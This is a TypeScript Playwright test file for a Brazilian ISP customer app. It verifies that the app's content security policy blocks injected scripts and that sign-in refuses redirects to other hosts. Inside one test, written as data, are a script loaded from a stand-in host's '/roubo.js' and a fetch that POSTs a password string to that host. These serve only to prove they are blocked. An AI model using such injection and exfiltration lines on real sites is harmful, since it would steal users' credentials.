/*
 * Puts the app among hostile surroundings and checks what it lets through: injected scripts,
 * redirected answers and refused tokens. A small local server plays a foreign host and notes each
 * request in otherReceived, which is never emptied, so a leak in one test also fails later ones
 * that compare the list. The first group reads the page's content security policy and tries it
 * out; the second changes the server's answers by routing or planted faults and watches the app's
 * reaction.
 */
import assert from 'node:assert/strict';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, before, describe, test } from 'node:test';
import type { Page } from 'playwright-core';
import {
  DEMO,
  SERVER_URL,
  browserForThisFile,
  injectFault,
  openApp,
  openSignedIn,
  signIn,
  visible,
} from './support';

const browser = browserForThisFile();

// A host the app must never reach: it records whatever arrives and answers as a hostile server would.
let other: Server;
/**
 * Empty until the before hook has run, so it must be read inside a test or a function called from
 * one, not while the tests are being declared.
 */
let otherUrl = '';
const otherReceived: string[] = [];
before(async () => {
  other = createServer((req, res) => {
    otherReceived.push(`${req.method} ${req.url}`);
    // The open CORS header would let the page read the answer to a simple request, so a blocked
    // request cannot be put down to CORS.
    res.writeHead(200, { 'Content-Type': 'application/json', 'Access-Control-Allow-Origin': '*' });
    res.end('{"nome":"Falso","senha":"tok-falso"}');
  });
  // Port 0 lets the system pick a free port, which can be read only once the server is listening.
  await new Promise<void>((resolve) => other.listen(0, '127.0.0.1', resolve));
  otherUrl = `http://127.0.0.1:${(other.address() as AddressInfo).port}`;
});
after(() => {
  // Connections kept open would delay the close, so they are cut.
  other.closeAllConnections();
  other.close();
});

// Runs in the page; kept as text so the test runner's transpiler adds nothing the page lacks. Every
// violation of the policy is kept from the first script on.
const RECORD_VIOLATIONS = `window.__violations = [];
document.addEventListener('securitypolicyviolation', (e) => window.__violations.push(e.effectiveDirective + ' ' + e.blockedURI));`;

/** From the shell, through "Minhas faturas", to the detail screen of the first invoice listed. */
async function openFirstInvoice(page: Page): Promise<void> {
  await page.getByRole('tab', { name: 'Financeiro', exact: true }).click();
  await page.getByRole('button', { name: 'Minhas faturas', exact: true }).click();
  await visible(page.getByRole('button', { name: /, VISUALIZAR$/ }))
    .first()
    .click();
  await visible(page.getByText('Minha Fatura', { exact: true })).waitFor();
}

const INVALID = 'Usuário ou a senha Inválida, por favor tente novamente.';

describe('content security policy', () => {
  test('the exported page allows scripts from the app only, connections to the app, the server and the payment host', async () => {
    const { page, context } = await openApp(browser());
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    assert.ok(policy, 'index.html carries a policy');
    // Splits the policy into a map from directive to values: "script-src 'self'" becomes the key
    // script-src with ["'self'"]. Comparing whole lists means that one source too many fails as
    // well as one missing.
    const directives = new Map(
      policy.split(';').map((part) => {
        const [name, ...values] = part.trim().split(/\s+/);
        return [name!, values];
      }),
    );
    assert.deepEqual(directives.get('script-src'), ["'self'"]);
    assert.deepEqual(directives.get('default-src'), ["'self'"]);
    // The stand-in server is both the server root and the payment host here.
    assert.deepEqual(directives.get('connect-src'), ["'self'", new URL(SERVER_URL).origin]);
    assert.deepEqual(directives.get('base-uri'), ["'none'"]);
    await context.close();
  });

  test('an injected script, inline handler or foreign script does not run, and nothing reaches another host', async () => {
    const { page, context, errors } = await openApp(browser());
    await page.getByRole('textbox', { name: 'Usuário' }).waitFor();
    // Tries four things inside the page: an inline script, a script from the other host, an inline
    // handler and a POST to that host. The image's data is no picture, so its error would fire the
    // handler. The listener is in place before the first attempt, and the 300 ms at the end leave
    // time for events that arrive late. The result keeps null where a script did not run.
    const outcome = (await page.evaluate(`(async () => {
      const seen = [];
      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
      const inline = document.createElement('script');
      inline.textContent = 'window.__injected = "inline"';
      document.head.appendChild(inline);
      const foreign = document.createElement('script');
      foreign.src = '${otherUrl}/roubo.js';
      document.head.appendChild(foreign);
      const img = document.createElement('img');
      img.setAttribute('onerror', 'window.__handler = "ran"');
      img.src = 'data:,nada';
      document.body.appendChild(img);
      let sent = 'sent';
      try {
        await fetch('${otherUrl}/roubo', { method: 'POST', body: 'senha' });
      } catch {
        sent = 'refused';
      }
      await new Promise((resolve) => setTimeout(resolve, 300));
      return { injected: window.__injected ?? null, handler: window.__handler ?? null, sent, seen };
    })()`)) as { injected: unknown; handler: unknown; sent: string; seen: string[] };

    assert.equal(outcome.injected, null);
    assert.equal(outcome.handler, null);
    assert.equal(outcome.sent, 'refused');
    // Both script elements report script-src-elem and the order may vary, so repeats are dropped
    // and the names sorted.
    assert.deepEqual([...new Set(outcome.seen)].sort(), [
      'connect-src',
      'script-src-attr',
      'script-src-elem',
    ]);
    assert.deepEqual(otherReceived, []);
    // The app itself goes on: the login screen still answers.
    await signIn(page, { login: DEMO.maria.login, password: 'errada' });
    await page.getByText(INVALID).waitFor();
    // The blocked attempts leave errors of their own; only those kinds are accepted, so another
    // failure in the app still shows.
    assert.ok(
      errors.every((line) => /Content Security Policy|ERR_|Failed to fetch/.test(line)),
      errors.join('\n'),
    );
    await context.close();
  });

  test('with the policy on, sign-in, the dashboard and an invoice with its PIX QR code break no rule', async () => {
    const session = await openApp(browser());
    const { page, context } = session;
    // An init script runs only in documents loaded after it was added, so the page is loaded again
    // to record from its start.
    await page.addInitScript(RECORD_VIOLATIONS);
    await page.reload();
    await page.getByRole('textbox', { name: 'Usuário' }).waitFor();
    await signIn(page, DEMO.maria);
    await page.getByRole('button', { name: 'Sair' }).waitFor();
    await visible(page.getByText(/Vencimento: /)).waitFor();
    await openFirstInvoice(page);
    assert.deepEqual(await page.evaluate('window.__violations'), []);
    assert.deepEqual(session.errors, []);
    await context.close();
  });
});

describe('hostile answers', () => {
  // The targets are functions because otherUrl is still empty when this loop declares the tests.
  for (const [where, target] of [
    ['another host', () => `${otherUrl}/api/hotspot_valida`],
    // Allowed by the policy: only the app itself refuses to follow.
    ['another address of the server', () => `${SERVER_URL}/api/hotspot_valida?via=redirecionamento`],
  ] as const) {
    test(`a sign-in redirected to ${where}: "OPS!", and the password is not sent on`, async () => {
      const session = await openApp(browser());
      const { page, context } = session;
      // Status 307 keeps the method and the body, so a redirect that was followed would send the
      // password along.
      await page.route(`${SERVER_URL}/api/hotspot_valida`, (route) =>
        route.fulfill({ status: 307, headers: { Location: target() } }),
      );
      await page.getByRole('textbox', { name: 'Usuário' }).waitFor();
      await signIn(page, DEMO.maria);
      await page.getByText(INVALID).waitFor();
      assert.equal(await page.getByRole('alert').getByText('OPS!').count(), 1);
      assert.equal(session.apiCalls.filter((call) => call.path === '/api/hotspot_valida').length, 1);
      assert.deepEqual(otherReceived, []);
      await context.close();
    });
  }

  test('a PDF link redirected to plain http is not saved: the link opens in the browser instead', async () => {
    const { page, context } = await openSignedIn(browser(), DEMO.maria);
    await openFirstInvoice(page);
    const server = new URL(SERVER_URL).origin;
    const redirected: string[] = [];
    // Only https on the server's or the payment host may serve a download; the stand-in server is plain http.
    await page.route(
      (url) => url.origin === server && url.pathname.endsWith('.pdf') && url.search === '',
      (route) => {
        redirected.push(route.request().url());
        // The new address has a query, which the matcher above does not accept, so the redirect
        // happens once and does not loop.
        return route.fulfill({ status: 302, headers: { Location: `${route.request().url()}?alvo=1` } });
      },
    );
    let downloaded = false;
    page.on('download', () => {
      downloaded = true;
    });
    const [opened] = await Promise.all([
      context.waitForEvent('page'),
      page.getByRole('button', { name: 'Baixar boleto' }).click(),
    ]);
    assert.ok(redirected.length > 0, 'the download was redirected');
    // The route covers this page only: the new tab loads the original link without a redirect, so
    // its address equals the first one recorded.
    assert.equal(opened.url(), redirected[0]);
    assert.equal(downloaded, false);
    assert.equal(await page.getByText('PDF Baixado!').count(), 0);
    await context.close();
  });

  test('an expired service token: the dashboard asks for a new one and still shows the invoices and the plan', async () => {
    // The first two invoice and plan queries are refused as with an expired token.
    await injectFault({ path: '/api/app_getboletosid', status: 401, times: 1 });
    await injectFault({ path: '/api/app_getplanosid', status: 401, times: 1 });
    const session = await openSignedIn(browser(), DEMO.maria);
    const { page, context } = session;
    await visible(page.getByText(/Vencimento: /)).waitFor();
    await visible(page.getByText('PLANO ATUAL', { exact: true })).waitFor();
    await visible(page.getByText('Plano 300 Mega', { exact: true })).waitFor();
    assert.equal(await visible(page.getByText('SEM BOLETOS FUTUROS')).count(), 0);
    const tokenRequests = session.apiCalls.filter((call) => call.path === '/api/auth').length;
    // One token for the first queries and at least one after the refusals. The bound is open
    // upwards because each refused query may ask for its own.
    assert.ok(tokenRequests >= 2, `a new token was asked for (${tokenRequests} token requests)`);
    await context.close();
  });
});
